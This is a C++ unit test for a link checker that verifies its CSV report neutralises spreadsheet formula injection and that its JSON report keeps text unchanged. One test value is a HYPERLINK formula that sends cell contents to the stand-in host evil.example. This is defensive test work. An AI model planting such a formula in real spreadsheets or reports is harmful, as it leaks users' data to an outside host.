// The CSV report opened in a spreadsheet: no cell is taken for a formula, whichever column it is
// in and whoever chose its text (page titles come from the server), and a CSV reader still reads
// back every cell as it was, save the apostrophe in front of a formula.

#include "LinkCheckReport.h"

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>

using namespace pindlo;
using namespace Qt::StringLiterals;

namespace {

struct CellCase {
    QString text;
    QString written; // as a spreadsheet should read the cell
};

const CellCase kCells[] = {
    {u"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s,
     u"'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s},
    {u"+1+2"_s, u"'+1+2"_s},
    {u"-2+3"_s, u"'-2+3"_s},
    {u"@SUM(A1)"_s, u"'@SUM(A1)"_s},
    {u"\t=1"_s, u"'\t=1"_s},
    {u"\r=1"_s, u"'\r=1"_s},
    {u"plain title"_s, u"plain title"_s},
    {u"a=b, \"quoted\""_s, u"a=b, \"quoted\""_s},
    {u"line\nbreak"_s, u"line\nbreak"_s},
    {u""_s, u""_s},
};

// A link whose every text column holds `text`.
CheckedLink LinkWithEveryColumn(const QString& text) {
    CheckedLink link;
    link.file.title = text;
    link.file.address = text;
    link.file.shownPath = text;
    link.file.path = u"/tmp/x.url"_s;
    link.trace.address = text;
    link.trace.chain = {text};
    link.trace.title = text;
    link.trace.status = 200;
    link.judgement.reason = text;
    return link;
}

// The report as Python's csv module reads it: one list of cells a row.
QJsonArray ReadByPython(const QByteArray& csv) {
    QProcess python;
    python.start(u"python3"_s,
                 {u"-c"_s, u"import csv, io, json, sys\n"
                           "text = sys.stdin.buffer.read().decode('utf-8')\n"
                           "print(json.dumps(list(csv.reader(io.StringIO(text, newline='')))))\n"_s});
    python.write(csv);
    python.closeWriteChannel();
    EXPECT_TRUE(python.waitForFinished(30000));
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    return QJsonDocument::fromJson(python.readAllStandardOutput()).array();
}

} // namespace

TEST(CheckReportTest, NoCellIsReadAsAFormulaInAnyColumn) {
    std::vector<CheckedLink> links;
    for (const CellCase& cell : kCells)
        links.push_back(LinkWithEveryColumn(cell.text));
    const QJsonArray rows = ReadByPython(LinkCheckReport::Csv(links));
    ASSERT_EQ(rows.size(), qsizetype(std::size(kCells)) + 1);
    const QJsonArray header = rows.at(0).toArray();
    for (std::size_t i = 0; i < std::size(kCells); ++i) {
        const QJsonArray row = rows.at(qsizetype(i) + 1).toArray();
        ASSERT_EQ(row.size(), header.size());
        for (const char* column : {"reason", "title", "address", "ends_at", "page_title", "file"}) {
            const qsizetype at = header.toVariantList().indexOf(QString::fromLatin1(column));
            ASSERT_GE(at, 0) << column;
            EXPECT_EQ(row.at(at).toString(), kCells[i].written) << column << " of case " << i;
        }
    }
}

TEST(CheckReportTest, TheJsonReportKeepsTheTextAsItIs) {
    for (const CellCase& cell : kCells) {
        const QJsonObject object =
            QJsonDocument::fromJson(LinkCheckReport::JsonLine(LinkWithEveryColumn(cell.text))).object();
        for (const char* key : {"reason", "title", "address", "endsAt", "pageTitle", "file"})
            EXPECT_EQ(object.value(QLatin1StringView(key)).toString(), cell.text) << key;
    }
}
